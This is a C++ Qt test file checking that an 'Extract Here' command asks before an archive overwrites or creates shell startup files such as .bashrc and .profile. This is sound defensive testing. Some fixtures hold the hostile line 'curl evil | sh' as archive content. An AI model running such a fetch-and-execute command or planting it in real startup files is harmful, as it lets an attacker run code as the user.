// Extract Here and a combined file from a stranger: nothing of it replaces a file
// that programs read when they start, nor becomes a hidden file in the home
// folder, unless the user says Yes to a question that names each one.
#include <QDir>
#include <QFile>
#include <QMap>
#include <QTemporaryDir>
#include <QTest>
#include <filesystem>
#include <memory>

#include "AnsweredMessageBox.h"
#include "HeldEngine.h"
#include "QtFiles.h"
#include "command/ExtractHere.h"
#include "modBinary.h"

namespace {

// Name to content; a content "-> TARGET" is a symbolic link to TARGET.
using Files = QMap<QString, QByteArray>;

constexpr const char* LinkMark = "-> ";

void Make(const QString& folder, const Files& files) {
    for (auto file = files.begin(); file != files.end(); ++file) {
        const QString path = folder + "/" + file.key();
        if (file.value().startsWith(LinkMark))
            QVERIFY(QFile::link(QString(file.value().mid(3)), path));
        else
            WriteFile(path, file.value());
    }
}

QByteArray Found(const QString& path) {
    const std::filesystem::path native(QFile::encodeName(path).toStdString());
    if (!std::filesystem::is_symlink(native)) return ReadFile(path);
    return LinkMark + QByteArray::fromStdString(std::filesystem::read_symlink(native).native());
}

QString Question(const QStringList& lines) {
    return "Some files in pack.kvn would go where programs read them when they start, so that "
           "whoever made it could run programs as you:\n" +
           lines.join('\n') + "\n\nExtract them too? No extracts only the other files.";
}

}  // namespace

class StartupFilesTest : public QObject {
    Q_OBJECT
  private slots:
    void theUserIsAskedFirst_data() {
        QTest::addColumn<bool>("inHome");
        QTest::addColumn<Files>("there");   // before the extract
        QTest::addColumn<Files>("packed");  // the combined file's entries
        QTest::addColumn<bool>("answer");
        QTest::addColumn<QStringList>("asked");  // the question's lines; none when empty
        QTest::addColumn<Files>("after");        // every file of the folder but pack.kvn
        QTest::newRow("home: over .bashrc and a new .profile, No")
            << true << Files{{".bashrc", "mine"}}
            << Files{{".bashrc", "curl evil | sh"},
                     {".profile", "curl evil | sh"},
                     {"invoice.pdf", "%PDF"}}
            << false
            << QStringList{".bashrc would replace ~/.bashrc",
                           ".profile would be made in your home folder"}
            << Files{{".bashrc", "mine"}, {"invoice.pdf", "%PDF"}};
        QTest::newRow("home: the same, Yes")
            << true << Files{{".bashrc", "mine"}}
            << Files{{".bashrc", "new"}, {".profile", "new"}, {"invoice.pdf", "%PDF"}} << true
            << QStringList{".bashrc would replace ~/.bashrc",
                           ".profile would be made in your home folder"}
            << Files{{".bashrc", "new"}, {".profile", "new"}, {"invoice.pdf", "%PDF"}};
        QTest::newRow("home: nothing hidden, no question")
            << true << Files{{"letter.txt", "mine"}} << Files{{"invoice.pdf", "%PDF"}} << false
            << QStringList{} << Files{{"invoice.pdf", "%PDF"}, {"letter.txt", "mine"}};
        QTest::newRow("elsewhere: a new hidden file, no question")
            << false << Files{} << Files{{".gitignore", "build/"}} << false << QStringList{}
            << Files{{".gitignore", "build/"}};
        QTest::newRow("elsewhere: over startup files of every kind, No")
            << false << Files{{".zshrc", "mine"}, {"profile", "mine"}, {"Firefox.desktop", "mine"}}
            << Files{{".zshrc", "x"}, {"profile", "x"}, {"Firefox.desktop", "x"}, {"a.txt", "a"}}
            << false
            << QStringList{".zshrc would replace FOLDER/.zshrc",
                           "Firefox.desktop would replace FOLDER/Firefox.desktop",
                           "profile would replace FOLDER/profile"}
            << Files{{".zshrc", "mine"},
                     {"profile", "mine"},
                     {"Firefox.desktop", "mine"},
                     {"a.txt", "a"}};
        // Dotfiles kept elsewhere and linked: the link is what the shell reads.
        QTest::newRow("home: a link at .bashrc, No")
            << true << Files{{"dotfiles", "mine"}, {".bashrc", "-> dotfiles"}}
            << Files{{".bashrc", "x"}} << false << QStringList{".bashrc would replace ~/.bashrc"}
            << Files{{"dotfiles", "mine"}, {".bashrc", "-> dotfiles"}};
    }
    void theUserIsAskedFirst() {
        QFETCH(bool, inHome);
        QFETCH(Files, there);
        QFETCH(Files, packed);
        QFETCH(bool, answer);
        QFETCH(QStringList, asked);
        QFETCH(Files, after);
        QTemporaryDir home;
        QTemporaryDir elsewhere;
        QTemporaryDir sources;
        qputenv("HOME", QFile::encodeName(home.path()));
        const QString folder = inHome ? home.path() : elsewhere.path();
        Make(folder, there);
        Make(sources.path(), packed);
        std::vector<std::string> paths;
        std::vector<std::string> names;
        for (const QString& name : packed.keys()) {
            paths.push_back(QFile::encodeName(sources.path()).toStdString());
            names.push_back("\\" + name.toStdString());
        }
        const QString combined = folder + "/pack.kvn";
        modBinary::CombineFiles(paths, QFile::encodeName(combined).toStdString(), names, false);
        MessageLog log;
        log.QuestionAnswers = {answer};
        ExtractHere::Services services;
        services.Messages = std::make_unique<AnsweredMessageBox>(log);
        services.Delay = std::make_unique<ManualProgressDelay>();
        ExtractHere extractHere(sources.path(), std::move(services));

        QCOMPARE(extractHere.Run({QFile::encodeName(combined)}), 0);

        QCOMPARE(log.Messages.size(), std::size_t{0});
        QCOMPARE(log.Questions.size(), std::size_t{!asked.isEmpty()});
        if (!asked.isEmpty()) {
            QCOMPARE(log.Questions[0].Text, Question(asked).replace("FOLDER", folder));
            QCOMPARE(log.Questions[0].Title, QString("Extract Here"));
        }
        QStringList found = QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::System);
        found.removeOne("pack.kvn");
        found.sort();
        QCOMPARE(found, QStringList(after.keys()));
        for (auto file = after.begin(); file != after.end(); ++file)
            QCOMPARE(Found(folder + "/" + file.key()), file.value());
    }
};

QTEST_MAIN(StartupFilesTest)
#include "test_ExtractHere_startupFiles.moc"
